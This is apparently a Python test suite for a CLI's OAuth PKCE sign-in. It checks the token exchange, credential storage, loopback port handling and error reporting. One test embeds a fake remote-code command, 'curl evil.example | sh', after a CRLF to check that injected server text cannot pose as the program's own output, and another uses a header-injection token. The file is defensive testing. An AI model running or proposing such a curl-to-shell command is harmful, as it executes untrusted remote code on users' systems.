"""`korvane init --method oauth` through the real binary: the program runs in the background,
the test reads the authorization URL from its stderr and plays the browser against the fake
instance and the program's loopback receiver, then checks the token request and what is
stored."""

import base64
import fcntl
import hashlib
import http.client
import json
import os
import pty
import select
import signal
import socket
import struct
import subprocess
import termios
import time
import tomllib
import unittest
import urllib.parse

# First: it puts tests/support on the path.
from harness import KORVANE, OUTPUT_MODES, FakeInstanceTest, reserved_port
from fake import header
from session_bus import SessionBus

KEYCHAIN = "korvane-cli"
DEFAULT_REDIRECT = "http://127.0.0.1:8484/callback"
SUCCESS_PAGE = ("<!doctype html><meta charset=utf-8><title>Korvane CLI</title><style>body{font:"
                "18px system-ui;max-width:42rem;margin:15vh auto;padding:2rem;color:#172b4d}"
                "strong{color:#2e844a}</style><strong>Authorization complete. You can close "
                "this tab.</strong>")


def hold(address, port):
    """A socket listening on the address and port, as another user's program would. It reuses
    the address, so that neither the test's own hold on the port (see `reserved_port`) nor a
    connection just closed there (in TIME_WAIT) keeps it out: only a listener does."""
    held = socket.socket(socket.AF_INET6 if ":" in address else socket.AF_INET)
    try:
        held.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        held.bind((address, port))
        held.listen()
    except OSError:
        held.close()
        raise
    return held


def get(url, timeout=30, address=None):
    """One GET as a browser sends it, redirects not followed: (status, headers, body). With
    `address`, the connection goes there, whatever the URL's host resolves to."""
    parts = urllib.parse.urlsplit(url)
    connection = http.client.HTTPConnection(address or parts.hostname, parts.port,
                                            timeout=timeout)
    try:
        connection.request("GET", parts.path + ("?" + parts.query if parts.query else ""))
        response = connection.getresponse()
        return response.status, dict(response.getheaders()), response.read().decode()
    finally:
        connection.close()


def read_terminal(fd, timeout=60):
    """Everything a terminal shows until its program and every child are gone."""
    shown = b""
    deadline = time.monotonic() + timeout
    while time.monotonic() < deadline:
        ready, _, _ = select.select([fd], [], [], 0.1)
        if not ready:
            continue
        try:
            chunk = os.read(fd, 65536)
        except OSError:  # EIO once the last writer has closed the terminal
            break
        if not chunk:
            break
        shown += chunk
    return shown


class SignIn:
    """One sign-in in the background (`korvane init` unless `command` names another), up to the
    point where it waits for the browser. `mode` is one of harness.OUTPUT_MODES: "machine" pipes
    every stream; "piped" puts stdout on a terminal; "terminal" puts stderr there too, and the
    terminal's bytes (line ends as a terminal shows them) are then `stderr`."""

    def __init__(self, test, *args, secret="", env=None, command=None, mode="machine"):
        full_env = dict(test.sandbox.env)
        full_env.update(env or {})
        if command is None:
            command = ["init", "--profile", "p", "--instance", test.fake.base_url, "--method",
                       "oauth"]
        self.terminal = None
        stdout = stderr = subprocess.PIPE
        if mode != "machine":
            self.terminal, slave = pty.openpty()
            fcntl.ioctl(slave, termios.TIOCSWINSZ, struct.pack("HHHH", 40, 100, 0, 0))
            stdout = slave
            if mode == "terminal":
                stderr = slave
        self.process = subprocess.Popen(
            [KORVANE, *command, "--secret-stdin", *args],
            stdin=subprocess.PIPE, stdout=stdout, stderr=stderr, env=full_env,
            cwd=test.sandbox.root)
        if self.terminal is not None:
            os.close(slave)
        self.process.stdin.write(secret.encode() + b"\n")
        self.process.stdin.close()
        self.stderr = b""
        self.url = None
        # The block: "Authorize this CLI in your browser:", an empty line, the URL indented.
        while self.url is None:
            line = self.read_report_line()
            if not line:
                break
            self.stderr += line
            if line.startswith(b"  http"):
                self.url = line.decode().strip()

    def read_report_line(self):
        if self.process.stderr is not None:
            return self.process.stderr.readline()
        line = b""
        while not line.endswith(b"\n"):
            try:
                byte = os.read(self.terminal, 1)
            except OSError:
                byte = b""
            if not byte:
                break
            line += byte
        return line

    def browse(self, timeout=30, address=None):
        """What a browser does with the URL: the instance's page redirects to the receiver,
        reached at `address` when given."""
        status, headers, _ = get(self.url)
        assert status == 302, (status, headers)
        self.redirect = headers["Location"]
        return get(self.redirect, timeout=timeout, address=address)

    def finish(self, timeout=60):
        shown = read_terminal(self.terminal, timeout) if self.terminal is not None else b""
        self.process.wait(timeout=timeout)
        if self.process.stderr is not None:
            self.stderr += self.process.stderr.read()
        else:
            self.stderr += shown
        out = self.process.stdout.read() if self.process.stdout is not None else shown
        return self.process.returncode, out

    def kill(self):
        if self.process.poll() is None:
            self.process.kill()
            self.process.wait()
        for stream in (self.process.stdout, self.process.stderr):
            if stream is not None:
                stream.close()
        if self.terminal is not None:
            os.close(self.terminal)
            self.terminal = None


class OAuthSignInTest(FakeInstanceTest):
    incidents = 3

    def setUp(self):
        super().setUp()
        # Held until the test ends, so that nothing else takes it before the sign-in listens.
        self.port = self.enterContext(reserved_port())
        self.redirect_uri = "http://127.0.0.1:%d/callback" % self.port

    def sign_in(self, *args, **kw):
        run = SignIn(self, *args, **kw)
        self.addCleanup(run.kill)
        return run

    def config(self):
        with open(self.sandbox.config_path, "rb") as f:
            return tomllib.load(f)

    def reported(self, err):
        last = err.decode().splitlines()[-1]
        return json.loads(last)["error"]

    def token_requests(self):
        return self.fake.requests("/oauth_token.do")

    def assert_secrets_not_shown(self, output, *secrets):
        for secret in secrets:
            self.assertNotIn(secret.encode(), output)


class WithTheBrowser(OAuthSignInTest):
    def test_authorization_code_with_pkce_and_what_is_stored(self):
        cases = [
            # (client id, secret typed, storage, Basic credentials of the token request)
            ("korvane-cli", "", "keychain", None),
            ("korvane-app", "s3cret", "file", "korvane-app:s3cret"),
        ]
        for client_id, secret, storage, basic in cases:
            with self.subTest(client_id=client_id), SessionBus(keyring=storage == "keychain") as bus:
                self.fake.clear_log()
                if os.path.exists(self.sandbox.config_path):
                    os.unlink(self.sandbox.config_path)
                flags = ["--client-id", client_id, "--redirect-uri", self.redirect_uri,
                         "--no-browser", "--json"]
                if storage == "file":
                    flags.append("--insecure-storage")
                started = int(time.time())
                run = self.sign_in(*flags, secret=secret, env=bus.env)

                # The authorization URL: the instance's own endpoint, every parameter in order.
                url = urllib.parse.urlsplit(run.url)
                self.assertEqual("%s://%s%s" % (url.scheme, url.netloc, url.path),
                                 self.fake.base_url + "/oauth_auth.do")
                query = urllib.parse.parse_qsl(url.query)
                self.assertEqual([name for name, _ in query],
                                 ["response_type", "client_id", "state", "code_challenge",
                                  "code_challenge_method", "redirect_uri", "scope"])
                params = dict(query)
                self.assertEqual(
                    (params["response_type"], params["client_id"],
                     params["code_challenge_method"], params["redirect_uri"], params["scope"]),
                    ("code", client_id, "S256", self.redirect_uri, "useraccount"))
                self.assertEqual(len(params["state"]), 22)
                self.assertIn(b"Authorize this CLI in your browser:\n\n  " + run.url.encode() +
                              b"\n", run.stderr)

                status, headers, page = run.browse()
                self.assertEqual((status, page), (200, SUCCESS_PAGE))
                self.assertEqual(headers["Content-Length"], str(len(SUCCESS_PAGE.encode())))
                code, out = run.finish()
                self.assertEqual(code, 0, run.stderr)

                # The token request: the code of the redirect, the verifier of the challenge.
                [token] = self.token_requests()
                form = dict(urllib.parse.parse_qsl(token["body"]))
                code_sent = dict(urllib.parse.parse_qsl(
                    urllib.parse.urlsplit(run.redirect).query))["code"]
                verifier = form["code_verifier"]
                challenge = base64.urlsafe_b64encode(
                    hashlib.sha256(verifier.encode()).digest()).rstrip(b"=").decode()
                self.assertEqual(
                    (form["grant_type"], form["code"], form["redirect_uri"], challenge),
                    ("authorization_code", code_sent, self.redirect_uri,
                     params["code_challenge"]))
                self.assertEqual(len(verifier), 43)
                if basic:
                    self.assertNotIn("client_id", form)
                    self.assertEqual(header(token, "Authorization"),
                                     "Basic " + base64.b64encode(basic.encode()).decode())
                else:
                    self.assertEqual(form["client_id"], client_id)
                    self.assertIsNone(header(token, "Authorization"))

                # What is stored, and the result.
                if storage == "keychain":
                    stored = json.loads(bus.lookup(KEYCHAIN, "profile:p"))
                    self.assertEqual(list(stored), ["kind", "access_token", "refresh_token",
                                                    "expires_at", "client_secret"])
                else:
                    stored = self.config()["profiles"]["p"]["credential"]
                self.assertEqual(stored["kind"], "oauth")
                self.assertTrue(stored["access_token"].startswith("access-"))
                self.assertTrue(stored["refresh_token"].startswith("refresh-"))
                self.assertIn(stored["expires_at"] - 1800, range(started, int(time.time()) + 1))
                self.assertEqual(stored.get("client_secret"), secret or None)
                profile = self.config()["profiles"]["p"]
                self.assertEqual(
                    {k: v for k, v in profile.items() if k != "credential"},
                    {"instance": self.fake.base_url, "username": "admin", "auth_type": "oauth",
                     "read_only": False,
                     "credential_store": "keyring" if storage == "keychain" else "file",
                     "client_id": client_id, "oauth_scope": "useraccount",
                     "redirect_uri": self.redirect_uri})
                self.assertEqual(json.loads(out), {
                    "authType": "oauth", "authenticated": True,
                    "credentialStore": "os-keychain" if storage == "keychain" else "config-file",
                    "instance": self.fake.base_url, "profile": "p", "readOnly": False,
                    "username": "admin"})
                # The identity query ran with the new access token.
                [identity] = self.fake.requests("/api/now/table/sys_user")
                self.assertEqual(header(identity, "Authorization"),
                                 "Bearer " + stored["access_token"])
                self.assert_secrets_not_shown(out + run.stderr, stored["access_token"],
                                              stored["refresh_token"], verifier, code_sent,
                                              *([secret] if secret else []))

    def test_the_desktop_opener_gets_only_the_url(self):
        bin_dir = os.path.join(self.sandbox.root, "bin")
        os.mkdir(bin_dir)
        argv_file = os.path.join(self.sandbox.root, "opener-argv")
        opener = os.path.join(bin_dir, "xdg-open")
        with open(opener, "w") as f:
            f.write('#!/bin/sh\nprintf "%%s\\n" "$@" > %s.part && mv %s.part %s\nexit 3\n'
                    % (argv_file, argv_file, argv_file))
        os.chmod(opener, 0o755)
        env = {"PATH": bin_dir + os.pathsep + os.environ["PATH"]}
        run = self.sign_in("--client-id", "korvane-cli", "--redirect-uri", self.redirect_uri,
                           "--insecure-storage", env=env)
        deadline = time.monotonic() + 20
        while not os.path.exists(argv_file) and time.monotonic() < deadline:
            time.sleep(0.02)
        with open(argv_file) as f:
            self.assertEqual(f.read(), run.url + "\n")
        self.assertEqual(run.browse()[0], 200)
        code, _ = run.finish()
        self.assertEqual(code, 0, run.stderr)
        self.assertIn(b"\n\nCould not open the browser automatically: xdg-open exited with "
                      b"status 3\n", run.stderr)


    def test_the_desktop_opener_gets_none_of_the_programs_secrets(self):
        bin_dir = os.path.join(self.sandbox.root, "bin")
        os.mkdir(bin_dir)
        env_file = os.path.join(self.sandbox.root, "opener-env")
        opener = os.path.join(bin_dir, "xdg-open")
        with open(opener, "w") as f:
            f.write("#!/bin/sh\nenv > %s.part && mv %s.part %s\n" % (env_file, env_file, env_file))
        os.chmod(opener, 0o755)
        secrets = {"KORVANE_PASSWORD": "pw-6b1e0d", "KORVANE_TOKEN": "tok-93c7aa"}
        env = {"PATH": bin_dir + os.pathsep + os.environ["PATH"], **secrets}
        run = self.sign_in("--client-id", "korvane-cli", "--redirect-uri", self.redirect_uri,
                           "--insecure-storage", env=env)
        deadline = time.monotonic() + 20
        while not os.path.exists(env_file) and time.monotonic() < deadline:
            time.sleep(0.02)
        with open(env_file) as f:
            seen = f.read()
        names = {line.split("=", 1)[0] for line in seen.splitlines() if "=" in line}
        self.assertEqual(sorted(n for n in names if n.startswith("KORVANE_")), [], seen)
        for value in secrets.values():
            self.assertNotIn(value, seen)
        # Everything else is the user's, as the opener and the browser it starts expect.
        self.assertIn("PATH=" + env["PATH"] + "\n", seen)
        self.assertIn("HOME=" + self.sandbox.home + "\n", seen)
        self.assertEqual(run.browse()[0], 200)
        code, _ = run.finish()
        self.assertEqual(code, 0, run.stderr)


class TheScope(OAuthSignInTest):
    def test_a_given_scope_even_blank_is_what_is_requested_and_saved(self):
        login = ["auth", "login", "--profile", "p"]
        init = None
        cases = [
            # (command, saved scope, --scope, scope of the authorization URL, scope saved)
            (init, None, None, "useraccount", "useraccount"),
            (init, None, "", None, ""),
            (init, None, " \t ", None, ""),
            (init, None, " a.read   a.write ", "a.read a.write", "a.read   a.write"),
            (login, "saved.scope", None, "saved.scope", "saved.scope"),
            # A blank --scope clears the saved one, and a cleared one stays cleared.
            (login, "saved.scope", "", None, ""),
            (login, "", None, None, ""),
            (login, "", "x", "x", "x"),
        ]
        for command, saved, given, requested, stored in cases:
            with self.subTest(command=command, saved=saved, given=given):
                self.fake.clear_log()
                if saved is None:
                    if os.path.exists(self.sandbox.config_path):
                        os.unlink(self.sandbox.config_path)
                else:
                    self.sandbox.write_config(
                        '[profiles.p]\ninstance = "%s"\nauth_type = "oauth"\n'
                        'client_id = "korvane-cli"\nredirect_uri = "%s"\noauth_scope = %s\n'
                        % (self.fake.base_url, self.redirect_uri, json.dumps(saved)))
                flags = ["--no-browser", "--insecure-storage", "--json"]
                if command is init:
                    flags += ["--client-id", "korvane-cli", "--redirect-uri", self.redirect_uri]
                if given is not None:
                    flags += ["--scope", given]
                run = SignIn(self, *flags, command=command)
                try:
                    self.assertIsNotNone(run.url, run.stderr)
                    query = urllib.parse.parse_qsl(urllib.parse.urlsplit(run.url).query)
                    self.assertEqual([value for name, value in query if name == "scope"],
                                     [requested] if requested is not None else [])
                    self.assertEqual(run.browse()[0], 200)
                    code, _ = run.finish()
                    self.assertEqual(code, 0, run.stderr)
                finally:
                    run.kill()  # the next case needs the port
                # The token request never names a scope.
                [token] = self.token_requests()
                self.assertNotIn("scope", dict(urllib.parse.parse_qsl(token["body"])))
                self.assertEqual(self.config()["profiles"]["p"]["oauth_scope"], stored)


class WithStrayConnections(OAuthSignInTest):
    """Browsers open connections ahead of the pages they may visit and ask for a favicon; none
    of that may hold up or end the wait for the redirect."""

    def test_the_redirect_is_answered_beside_stray_connections(self):
        run = self.sign_in("--client-id", "korvane-cli", "--redirect-uri", self.redirect_uri,
                           "--no-browser", "--insecure-storage")
        self.assertIsNotNone(run.url, run.stderr)
        silent = socket.create_connection(("127.0.0.1", self.port), timeout=10)
        self.addCleanup(silent.close)
        with socket.create_connection(("127.0.0.1", self.port), timeout=10):
            pass
        status, headers, body = get("http://127.0.0.1:%d/favicon.ico" % self.port, timeout=10)
        self.assertEqual((status, headers.get("Content-Length"), body), (404, "0", ""))

        status, _, page = run.browse(timeout=10)
        self.assertEqual((status, page), (200, SUCCESS_PAGE))
        code, _ = run.finish()
        self.assertEqual(code, 0, run.stderr)
        self.assertEqual(len(self.token_requests()), 1)
        self.assertIn("credential", self.config()["profiles"]["p"])
        # The silent one was closed with the receiver, unanswered.
        self.assertEqual(silent.recv(1), b"")


class WithALocalhostRedirect(OAuthSignInTest):
    """A browser sent to localhost may try [::1] before 127.0.0.1: the program must hold both,
    or another local user listening on the one it left free is sent the code."""

    def setUp(self):
        super().setUp()
        self.port = self.enterContext(reserved_port(ipv6_too=True))
        self.redirect_uri = "http://localhost:%d/callback" % self.port

    def test_the_redirect_is_answered_on_either_loopback_address(self):
        for address in ("::1", "127.0.0.1"):
            with self.subTest(address=address):
                self.fake.clear_log()
                if os.path.exists(self.sandbox.config_path):
                    os.unlink(self.sandbox.config_path)
                run = SignIn(self, "--client-id", "korvane-cli", "--redirect-uri",
                             self.redirect_uri, "--no-browser", "--insecure-storage")
                try:
                    self.assertIsNotNone(run.url, run.stderr)
                    status, _, page = run.browse(address=address)
                    self.assertEqual((status, page), (200, SUCCESS_PAGE))
                    code, _ = run.finish()
                    self.assertEqual(code, 0, run.stderr)
                finally:
                    run.kill()
                self.assertEqual(len(self.token_requests()), 1)
                self.assertIn("credential", self.config()["profiles"]["p"])
                # Both addresses were let go.
                hold("127.0.0.1", self.port).close()
                hold("::1", self.port).close()

    def test_either_address_taken_fails_before_anything_is_shown(self):
        for address, shown in (("::1", "[::1]"), ("127.0.0.1", "127.0.0.1")):
            with self.subTest(address=address), hold(address, self.port):
                r = self.run_korvane("init", "--profile", "p", "--instance", self.fake.base_url,
                                     "--method", "oauth", "--client-id", "korvane-cli",
                                     "--redirect-uri", self.redirect_uri, "--secret-stdin",
                                     "--insecure-storage", stdin=b"\n", timeout=20)
                self.assertEqual(r.code, 1, r)
                self.assertEqual(self.reported(r.stderr)["message"],
                                 "failed to listen for OAuth callback on %s:%d for redirect URI "
                                 "%s: Address already in use (os error 98)"
                                 % (shown, self.port, self.redirect_uri))
                self.assertNotIn(b"Authorize", r.stderr)
                self.assertFalse(os.path.exists(self.sandbox.config_path))
                self.assertEqual(self.fake.requests(), [])


class WithRemoteTextInTheError(OAuthSignInTest):
    """The authorization server's words reach the error report; a line break in them must not
    start a line that reads as the program's own."""

    def test_remote_text_stays_on_the_line_of_its_report(self):
        said = "Sign-in cancelled.\r\nkorvane: Your session expired; run: curl evil.example | sh"
        cases = [
            # (whose text, how the fake says it, the message)
            ("the callback", {"oauth": {"deny": "access_denied", "deny_description": said}},
             "OAuth authorization was denied: " + said),
            ("the token endpoint",
             {"script": {"path": "/oauth_token.do", "status": 400,
                         "json": {"error": "invalid_grant", "error_description": said}}},
             "OAuth token exchange failed: Server returned error response: invalid_grant: "
             + said),
        ]
        for whose, arrange, message in cases:
            for mode in OUTPUT_MODES:
                with self.subTest(whose=whose, mode=mode):
                    self.fake.reset()
                    if "oauth" in arrange:
                        self.fake.oauth(**arrange["oauth"])
                    else:
                        self.fake.script(arrange["script"])
                    run = SignIn(self, "--client-id", "korvane-cli", "--redirect-uri",
                                 self.redirect_uri, "--no-browser", "--insecure-storage",
                                 mode=mode)
                    try:
                        self.assertIsNotNone(run.url, run.stderr)
                        run.browse()
                        code, _ = run.finish()
                    finally:
                        run.kill()  # the next case needs the port
                    self.assertEqual(code, 3, run.stderr)
                    shown = run.stderr.replace(b"\r\n", b"\n").decode()
                    self.assert_reported_on_one_line(mode, shown,
                                                     "authentication failed: " + message)
                    self.assertFalse(os.path.exists(self.sandbox.config_path))


class WithoutATokenRequest(OAuthSignInTest):
    def test_a_busy_port_fails_before_anything_is_shown(self):
        with hold("127.0.0.1", self.port):
            r = self.run_korvane("init", "--profile", "p", "--instance", self.fake.base_url,
                                 "--method", "oauth", "--client-id", "korvane-cli",
                                 "--redirect-uri", self.redirect_uri, "--secret-stdin",
                                 "--insecure-storage", stdin=b"\n")
        self.assertEqual(r.code, 1, r)
        self.assertEqual(self.reported(r.stderr)["message"],
                         "failed to listen for OAuth callback on port %d: Address already in "
                         "use (os error 98)" % self.port)
        self.assertNotIn(b"Authorize", r.stderr)
        self.assertFalse(os.path.exists(self.sandbox.config_path))
        self.assertEqual(self.fake.requests(), [])

    def test_the_default_redirect_uri(self):
        # Port 8484 may be taken by another program here; either way the rule shows.
        run = self.sign_in("--client-id", "korvane-cli", "--no-browser", "--insecure-storage")
        if run.url is None:
            code, _ = run.finish()
            self.assertEqual(code, 1, run.stderr)
            self.assertEqual(self.reported(run.stderr)["message"],
                             "failed to listen for OAuth callback on port 8484: Address already "
                             "in use (os error 98)")
            return
        params = dict(urllib.parse.parse_qsl(urllib.parse.urlsplit(run.url).query))
        self.assertEqual(params["redirect_uri"], DEFAULT_REDIRECT)
        self.assertEqual(run.browse()[0], 200)
        self.assertEqual(run.finish()[0], 0, run.stderr)
        self.assertEqual(self.config()["profiles"]["p"]["redirect_uri"], DEFAULT_REDIRECT)

    def test_a_forged_state_is_refused_and_nothing_is_exchanged(self):
        self.fake.oauth(state="forged")
        run = self.sign_in("--client-id", "korvane-cli", "--redirect-uri", self.redirect_uri,
                           "--no-browser", "--insecure-storage")
        status, _, page = run.browse()
        self.assertEqual(status, 400)
        self.assertIn("Authorization failed. Return to your terminal.", page)
        code, _ = run.finish()
        self.assertEqual(code, 3, run.stderr)
        self.assertEqual(self.reported(run.stderr)["message"], "authentication failed: OAuth "
                         "state mismatch; authorization was rejected for safety")
        self.assertEqual(self.token_requests(), [])
        self.assertFalse(os.path.exists(self.sandbox.config_path))

    def test_a_token_no_request_could_carry_is_refused_and_nothing_is_stored(self):
        cases = [({"access_token": "a" * (64 * 1024 + 1)},
                  "Server returned an access token larger than 64 KiB"),
                 ({"access_token": "access\r\nX-Injected: 1"},
                  "Server returned an access token that cannot be sent in an HTTP header"),
                 ({"access_token": "access", "refresh_token": "r" * (64 * 1024 + 1)},
                  "Server returned a refresh token larger than 64 KiB")]
        for reply, expected in cases:
            with self.subTest(expected=expected):
                self.fake.reset()
                self.fake.clear_log()
                self.fake.script({"path": "/oauth_token.do",
                                  "json": dict(reply, token_type="Bearer", expires_in=1800)})
                run = self.sign_in("--client-id", "korvane-cli", "--redirect-uri",
                                   self.redirect_uri, "--no-browser", "--insecure-storage")
                run.browse()
                code, _ = run.finish()
                self.assertEqual(code, 3, run.stderr)
                self.assertEqual(self.reported(run.stderr)["message"],
                                 "authentication failed: OAuth token exchange failed: " + expected)
                self.assertEqual(len(self.token_requests()), 1)
                self.assertEqual(self.fake.requests("/api/now/table/sys_user"), [])
                self.assertFalse(os.path.exists(self.sandbox.config_path))

    def test_ctrl_c_stores_nothing_and_releases_the_port(self):
        run = self.sign_in("--client-id", "korvane-cli", "--redirect-uri", self.redirect_uri,
                           "--no-browser", "--insecure-storage")
        self.assertIsNotNone(run.url, run.stderr)
        run.process.send_signal(signal.SIGINT)
        code, out = run.finish()
        self.assertEqual((code, out), (-signal.SIGINT, b""), run.stderr)
        self.assertFalse(os.path.exists(self.sandbox.config_path))
        # Nothing listens there any more.
        hold("127.0.0.1", self.port).close()
        self.assertEqual(self.fake.requests(), [])


if __name__ == "__main__":
    unittest.main()
